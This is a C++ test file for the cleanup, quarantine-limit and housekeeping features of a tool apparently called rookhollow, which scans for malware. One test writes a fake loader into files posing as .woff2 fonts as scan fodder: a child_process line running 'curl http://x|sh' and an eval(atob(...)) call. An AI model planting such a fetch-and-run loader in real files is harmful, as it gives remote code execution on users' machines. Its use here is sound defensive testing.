// cleanup: the exact table and removal lines of the built program on a temp data directory and
// temp folder, the dry run against a real run on a copy, the disk-use line of status, and the
// guard's housekeeping task with the busy flag free and taken.
#include "cli/cleanup.h"

#include <fcntl.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <stdlib.h>
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <optional>
#include <string>
#include <vector>

#include "base/filepath.h"
#include "base/fs.h"
#include "base/strings.h"
#include "base/timefmt.h"
#include "config/config.h"
#include "guard/guard.h"
#include "housekeep/housekeep.h"
#include "iocs/iocs.h"
#include "support/cli_run.h"

namespace rookhollow::cli {
namespace {

namespace fs = base::fs;
namespace timefmt = base::timefmt;
using base::filepath::Join;
using rookhollow::testing::CliOptions;
using rookhollow::testing::RunCli;
using std::chrono::hours;
using ::testing::HasSubstr;
using ::testing::Not;

// The heading of the disk use table stands between two of these.
const std::string kRule(70, '-');
// Printed after a run that removed something or would remove something; a run with nothing past
// its limit ends without it.
constexpr std::string_view kLimits =
    "  i Limits are settings: journal_keep_mb, journal_keep_days, quarantine_keep_days, "
    "quarantine_keep_mb, clone_keep_days, clone_keep_mb (0 = no limit).\n";

// Creates the parent folders first, so callers can name a nested path directly. A failed assertion
// leaves only this helper.
void Write(const std::string& path, size_t size) {
  ASSERT_TRUE(fs::MkdirAll(base::filepath::Dir(path)));
  ASSERT_TRUE(fs::WriteFile(path, std::string(size, 'x')));
}

// Splits the clock's count as nanoseconds, so timefmt::Now() has to tick in nanoseconds. Access
// and modification time are both set, and a symbolic link would be changed itself, not its target.
void SetAge(const std::string& path, timefmt::Duration age) {
  const int64_t ns = (timefmt::Now() - age).time_since_epoch().count();
  struct timespec ts[2];
  ts[0].tv_sec = ts[1].tv_sec = ns / 1000000000;
  ts[0].tv_nsec = ts[1].tv_nsec = ns % 1000000000;
  ASSERT_EQ(::utimensat(AT_FDCWD, path.c_str(), ts, AT_SYMLINK_NOFOLLOW), 0) << path;
}

// Seven guard log archives of 100 bytes (two past the limit of five) and one stale hooks folder.
void Fill(const std::string& data, const std::string& temp) {
  // The digit stands in the date part of the name, so 0 and 1 are the oldest archives and the ones
  // to be removed.
  for (int i = 0; i < 7; ++i) {
    Write(Join({data, "guard-2026010" + std::to_string(i) + "-000000000.log.gz"}), 100);
  }
  // The file has to be written before the folder is aged, because creating an entry sets the
  // folder's modification time to now.
  Write(Join({temp, "rookhollow-nohooks-x1", "f"}), 5);
  SetAge(Join({temp, "rookhollow-nohooks-x1"}), hours(30));
}

// The table as cleanup prints it, from what the data directory holds now.
std::string Table(const std::string& data) {
  // Takes its figures from housekeep::Usage at the moment of the call. It therefore has to be
  // called while the directory is in the state the program printed: untouched for a dry run,
  // already cleaned for a real one. Since the figures are computed and not fixed, the tests also
  // check some rows on their own.
  std::string out = "\n" + kRule + "\n  DISK USE  " + data + "\n" + kRule + "\n";
  out += fmt::format("  {:<12} {:>10}   {}\n", "store", "size", "limit");
  auto items = housekeep::Usage(data, std::nullopt);
  for (const auto& i : items) {
    out += fmt::format("  {:<12} {:>10}   {}\n", i.Name, housekeep::MB(i.Bytes), i.Limit);
  }
  out += fmt::format("  {:<12} {:>10}\n\n", "total", housekeep::MB(housekeep::Total(items)));
  return out;
}

class CleanupCli : public ::testing::Test {
 protected:
  fs::TempDir home_{"cl-home-"};
  fs::TempDir data_{"cl-data-"};
  fs::TempDir temp_{"cl-temp-"};

  // HOME, the data directory and the temp folder all point into test folders, so leftovers in the
  // machine's own temp folder cannot change the counts.
  CliOptions Opts(const std::string& data, const std::string& temp) const {
    return CliOptions{.env = {{"HOME", home_.path()}, {"ROOKHOLLOW_HOME", data}, {"TMPDIR", temp}}};
  }
};

TEST_F(CleanupCli, NothingPastALimitPrintsTheTableAndTheReassurance) {
  // 1536 KiB is 1.5 MB, well below the limit of 100 MB.
  Write(Join({data_.path(), "journal.jsonl"}), 1536 * 1024);
  // Both forms can run on the same directory because neither removes anything; an explicit false
  // must behave like a missing option.
  for (const auto& args :
       std::vector<std::vector<std::string>>{{"cleanup"}, {"cleanup", "--dry-run=false"}}) {
    auto r = RunCli(args, Opts(data_.path(), temp_.path()));
    EXPECT_EQ(r.code, 0) << r.err;
    EXPECT_EQ(r.out, Table(data_.path()) +
                         "  + Nothing is past its limit. The guard checks this once a day.\n");
    EXPECT_THAT(r.out, HasSubstr("  journal          1.5 MB   100 MB of archives, 365 days\n"));
  }
}

// A store over its size limit that the limits cannot shrink is said, never "nothing past".
TEST_F(CleanupCli, AStoreOverItsLimitIsNeverNothingPast) {
  // The 2 MB sit in the index and not in a quarantined copy, so the store is over its limit of 1
  // MB while there is no copy that cleanup could remove.
  Write(Join({data_.path(), "quarantine", "index.jsonl"}), 2 << 20);
  config::Config cfg = config::Default();
  cfg.QuarantineKeepMB = 1;
  ASSERT_TRUE(cfg.Save(data_.path()));
  auto r = RunCli({"cleanup"}, Opts(data_.path(), temp_.path()));
  EXPECT_EQ(r.code, 0) << r.err;
  EXPECT_THAT(r.out, Not(HasSubstr("Nothing is past its limit")));
  EXPECT_THAT(r.out, HasSubstr("Nothing could be removed, yet quarantine uses 2.0 MB against its "
                               "limit of 1.0 MB: what it holds is not removed by the limits."))
      << r.out;
}

TEST_F(CleanupCli, DryRunMatchesARealRunOnACopy) {
  // The real run gets a second, equally filled pair of folders, so that the first pair can still
  // be checked for being untouched after the dry run.
  fs::TempDir data2{"cl-data2-"};
  fs::TempDir temp2{"cl-temp2-"};
  Fill(data_.path(), temp_.path());
  Fill(data2.path(), temp2.path());

  auto dry = RunCli({"cleanup", "--dry-run"}, Opts(data_.path(), temp_.path()));
  EXPECT_EQ(dry.code, 0) << dry.err;
  // Two archives of 100 bytes and the 5 bytes in the stale folder make 205 B. These lines add up
  // file sizes, while the table above them counts disk blocks.
  EXPECT_EQ(dry.out, Table(data_.path()) +
                         "  i Would remove 2 old guard logs (200 B)\n"
                         "  i Would remove 1 leftover folders in the temp folder (5 B)\n"
                         "  i Dry run: nothing was removed. `rookhollow cleanup` frees 205 B.\n" +
                         std::string(kLimits));
  EXPECT_TRUE(fs::Exists(Join({data_.path(), "guard-20260100-000000000.log.gz"})));
  EXPECT_TRUE(fs::Exists(Join({temp_.path(), "rookhollow-nohooks-x1"})));
  // The table counts disk use: seven archives of 100 bytes take seven files' blocks.
  const int64_t log_use = fs::DiskUsage(Join({data_.path(), "guard-20260100-000000000.log.gz"}));
  EXPECT_GE(log_use, 100);
  EXPECT_THAT(dry.out,
              HasSubstr(fmt::format("  {:<12} {:>10}   ", "logs", housekeep::MB(7 * log_use))));

  auto real = RunCli({"cleanup"}, Opts(data2.path(), temp2.path()));
  EXPECT_EQ(real.code, 0) << real.err;
  // The table is built after the run and still matches, which means cleanup prints the state it
  // leaves behind and not the one it found.
  EXPECT_EQ(real.out, Table(data2.path()) +
                          "  i Removed 2 old guard logs (200 B)\n"
                          "  i Removed 1 leftover folders in the temp folder (5 B)\n"
                          "  + 205 B freed.\n" +
                          std::string(kLimits));
  // Five archives are left of the seven, so the logs row shrinks by two files' blocks.
  EXPECT_THAT(real.out,
              HasSubstr(fmt::format("  {:<12} {:>10}   ", "logs", housekeep::MB(5 * log_use))));
  EXPECT_FALSE(fs::Exists(Join({data2.path(), "guard-20260100-000000000.log.gz"})));
  EXPECT_FALSE(fs::Exists(Join({temp2.path(), "rookhollow-nohooks-x1"})));
}

// One `scan --fix` that takes the quarantine over its limit warns at once; `cleanup` then removes
// its oldest copy only, counts it as one copy, and the newer ones can still be restored.
// A fix keeps the quarantine within its limit as it adds copies; a limit lowered since is kept
// by the cleanup, which removes only the oldest copies.
TEST_F(CleanupCli, ALimitLoweredAfterAFixIsKeptByCleanupRemovingOnlyTheOldestCopy) {
  const std::string loader =
      "const a=require('child_process');a.exec('curl http://x|sh');"
      "function f(){return eval(atob('aGk='))}\n";
  const std::string repo = Join({home_.path(), "proj"});
  ASSERT_TRUE(fs::MkdirAll(Join({repo, ".git"})));
  ASSERT_TRUE(fs::WriteFile(Join({repo, "package.json"}), "{\"name\":\"x\"}\n"));
  // Two files carry 600 KiB of padding and the third is tiny, about 1.2 MB together. That is over
  // a limit of 1 MB, and dropping the first alone brings the rest to about 0.6 MB, so exactly one
  // copy has to go.
  const std::vector<std::pair<std::string, std::string>> fonts = {
      {Join({repo, "fonts", "a.woff2"}), loader + "//" + std::string(600 << 10, 'x') + "\n"},
      {Join({repo, "fonts", "b.woff2"}), loader + "//" + std::string(600 << 10, 'y') + "\n"},
      {Join({repo, "fonts", "c.woff2"}), loader}};
  for (const auto& [path, text] : fonts) {
    ASSERT_TRUE(fs::MkdirAll(base::filepath::Dir(path)));
    ASSERT_TRUE(fs::WriteFile(path, text));
  }
  config::Config cfg = config::Default();
  // Leaves room for all three copies, so the fix itself has no reason to remove one or to warn.
  cfg.QuarantineKeepMB = 4;
  cfg.AutoUpdate = false;
  cfg.BlockC2 = false;
  cfg.NotifyDesktop = false;
  cfg.IOCUpdate = false;
  cfg.Prompt = false;
  ASSERT_TRUE(cfg.Save(data_.path()));

  auto fix = RunCli({"scan", "--fix", "--no-system", "--no-report", repo},
                    Opts(data_.path(), temp_.path()));
  for (const auto& [path, text] : fonts) ASSERT_FALSE(fs::Exists(path)) << fix.out << fix.err;
  EXPECT_THAT(fix.out, Not(HasSubstr("The quarantine now takes"))) << fix.out;
  // Lowered only after the copies exist, which leaves the cleanup to enforce it.
  cfg.QuarantineKeepMB = 1;
  ASSERT_TRUE(cfg.Save(data_.path()));

  // The three copies in one stamp folder, as when they are taken within one second.
  const std::string q = Join({data_.path(), "quarantine"});
  // Sharing one folder means cleanup cannot tell the copies' age by the folder name, nor drop the
  // folder whole without losing the newer ones.
  std::vector<std::string> stamps;
  const auto listing = fs::ReadDir(q);
  ASSERT_TRUE(listing);
  for (const auto& e : *listing) {
    // The index lies beside the stamp folders as a plain file and must not be taken for one.
    if (e.kind == fs::Kind::kDirectory) stamps.push_back(e.name);
  }
  ASSERT_FALSE(stamps.empty());
  std::string index = *fs::ReadFile(Join({q, "index.jsonl"}));
  // Does nothing when the fix already used a single stamp. Otherwise the places move into the
  // first folder, which relies on their names not repeating between stamps: a rename onto a filled
  // folder fails and stops the test.
  for (size_t i = 1; i < stamps.size(); ++i) {
    const auto places = fs::ReadDir(Join({q, stamps[i]}));
    ASSERT_TRUE(places);
    for (const auto& e : *places) {
      ASSERT_TRUE(fs::Rename(Join({q, stamps[i], e.name}), Join({q, stamps[0], e.name})));
    }
    // rmdir refuses a folder that still has entries, so this also proves that the whole stamp was
    // moved.
    ASSERT_EQ(::rmdir(Join({q, stamps[i]}).c_str()), 0);
    // The index records full paths, so without this the moved copies could not be found. The
    // slashes on both sides limit the replacement to a whole path component.
    index = base::strings::ReplaceAll(index, "/" + stamps[i] + "/", "/" + stamps[0] + "/");
  }
  ASSERT_TRUE(fs::WriteFile(Join({q, "index.jsonl"}), index));

  auto clean = RunCli({"cleanup"}, Opts(data_.path(), temp_.path()));
  EXPECT_EQ(clean.code, 0) << clean.err;
  EXPECT_THAT(clean.out, HasSubstr("  i Removed 1 quarantined copies ("));
  EXPECT_THAT(clean.out,
              HasSubstr("): past the quarantine limit; they can no longer be restored\n"));

  // The oldest copy went; the two newer ones come back.
  auto gone = RunCli({"restore", fonts[0].first}, Opts(data_.path(), temp_.path()));
  EXPECT_EQ(gone.code, 1);
  // Comparing the full bytes shows that each newer copy is still intact and not merely listed.
  for (size_t i = 1; i < fonts.size(); ++i) {
    auto back = RunCli({"restore", fonts[i].first}, Opts(data_.path(), temp_.path()));
    EXPECT_EQ(back.code, 0) << back.out << back.err;
    EXPECT_EQ(fs::ReadFile(fonts[i].first).value_or(""), fonts[i].second);
  }
}

TEST_F(CleanupCli, OptionErrorsExitTwo) {
  // Asking for help takes the same route as an unknown option: exit code 2, usage on the error
  // stream and nothing on standard output.
  for (const auto& args :
       std::vector<std::vector<std::string>>{{"cleanup", "-h"}, {"cleanup", "--bogus"}}) {
    auto r = RunCli(args, Opts(data_.path(), temp_.path()));
    EXPECT_EQ(r.code, 2);
    EXPECT_THAT(r.err, HasSubstr("Usage: rookhollow cleanup [--dry-run]"));
    EXPECT_THAT(r.err, HasSubstr("show what would be removed; remove nothing"));
    EXPECT_EQ(r.out, "");
  }
}

TEST(DiskSummaryTest, PartsOnlyForItemsOfAMegabyteOrMore) {
  fs::TempDir data{"cl-sum-"};
  Ctx c;
  c.DataDir = data.path();
  Write(Join({data.path(), "config.json"}), 100);
  // Disk use: a file of 100 bytes takes a block.
  EXPECT_EQ(DiskSummary(c), housekeep::MB(fs::DiskUsage(Join({data.path(), "config.json"}))) +
                                ". Limits and cleanup: rookhollow cleanup");
  // 3 MB and 12 MB are named and make up the 15 MB. The report of 1000 bytes and the config file
  // are too small to be named, and their blocks disappear in the rounding.
  Write(Join({data.path(), "journal.jsonl"}), 3 << 20);
  Write(Join({data.path(), "quarantine", "s", "1", "a"}), 12 << 20);
  Write(Join({data.path(), "reports", "latest.json"}), 1000);
  EXPECT_EQ(DiskSummary(c),
            "15 MB (journal 3.0 MB, quarantine 12 MB). Limits and cleanup: rookhollow cleanup");
}

// TMPDIR pointed at a test folder for the life of the object.
class ScopedTmpdir {
 public:
  // The old value is copied before setenv runs, since that call may invalidate the pointer getenv
  // returned. The environment belongs to the whole process, so no other thread should be reading
  // it meanwhile.
  explicit ScopedTmpdir(const std::string& dir) {
    if (const char* old = ::getenv("TMPDIR")) old_ = old;
    ::setenv("TMPDIR", dir.c_str(), 1);
  }
  // A variable that was not set before is removed again, because an empty TMPDIR is not the same
  // as none.
  ~ScopedTmpdir() {
    if (old_) {
      ::setenv("TMPDIR", old_->c_str(), 1);
    } else {
      ::unsetenv("TMPDIR");
    }
  }

 private:
  std::optional<std::string> old_;
};

// The task runs inside the test process and not through RunCli, so TMPDIR has to be changed for
// the process itself.
class HousekeepingTaskTest : public ::testing::Test {
 protected:
  fs::TempDir data_{"hk-task-"};
  fs::TempDir temp_{"hk-task-tmp-"};
  // Declared after temp_ because it needs that path, and destroyed before it, so TMPDIR is
  // restored while the folder object still exists.
  ScopedTmpdir tmpdir_{temp_.path()};

  // Home and the scan roots both point to the data folder, which keeps the guard's paths inside
  // the test.
  std::unique_ptr<guard::Guard> NewGuard() {
    platform::Info p = platform::New();
    p.Home = data_.path();
    auto i = iocs::Load(data_.path());
    EXPECT_TRUE(i);
    config::Config cfg = config::Default();
    cfg.ScanRoots = {data_.path()};
    return std::make_unique<guard::Guard>(p, data_.path(), "0.5.3", true, false,
                                          ui::New(true, true), *i, cfg);
  }
  // A missing log reads as empty, so a comparison with "" covers a task that never wrote the file.
  std::string Log() const {
    auto t = fs::ReadFile(Join({data_.path(), "guard.log"}));
    return t ? *t : "";
  }
};

TEST_F(HousekeepingTaskTest, IntervalIsADayWhateverTheSettings) {
  config::Config cfg = config::Default();
  EXPECT_EQ(HousekeepingInterval(cfg), hours(24));
  // Zero means no limit for these stores, yet the daily check stays.
  cfg.JournalKeepDays = 0;
  cfg.CloneKeepDays = 0;
  EXPECT_EQ(HousekeepingInterval(cfg), hours(24));
}

TEST_F(HousekeepingTaskTest, SkipsWhileTheUploadHoldsTheFlag) {
  Fill(data_.path(), temp_.path());
  auto g = NewGuard();
  // The test plays the other job by taking the flag itself.
  ASSERT_TRUE(TryTakeJobBusy());
  HousekeepingTask(*g);
  // The skipped task must leave a flag it did not take: still exactly 1, neither released nor
  // counted up.
  EXPECT_EQ(JobBusy.load(), 1u);
  // The flag is shared by the whole process, so it has to be given back before the next test runs.
  ReleaseJobBusy();
  EXPECT_EQ(Log(), "");
  EXPECT_TRUE(fs::Exists(Join({data_.path(), "guard-20260100-000000000.log.gz"})));
  EXPECT_TRUE(fs::Exists(Join({temp_.path(), "rookhollow-nohooks-x1"})));
}

TEST_F(HousekeepingTaskTest, LogsWhatItRemovedAndReleasesTheFlag) {
  Fill(data_.path(), temp_.path());
  auto g = NewGuard();
  HousekeepingTask(*g);
  EXPECT_EQ(JobBusy.load(), 0u);
  // The same 205 B as in the cleanup command: two archives of 100 bytes and one folder holding 5.
  EXPECT_THAT(Log(), HasSubstr(" housekeeping: 205 B freed: 2 old guard logs, 1 leftover folders "
                               "in the temp folder\n"));
  EXPECT_FALSE(fs::Exists(Join({temp_.path(), "rookhollow-nohooks-x1"})));

  // A run that removes nothing leaves no line.
  const std::string before = Log();
  // The first run left five archives and no stale folder, so nothing is past a limit and the log
  // must stay identical, with the flag free again.
  HousekeepingTask(*g);
  EXPECT_EQ(Log(), before);
  EXPECT_EQ(JobBusy.load(), 0u);
}

}  // namespace
}  // namespace rookhollow::cli
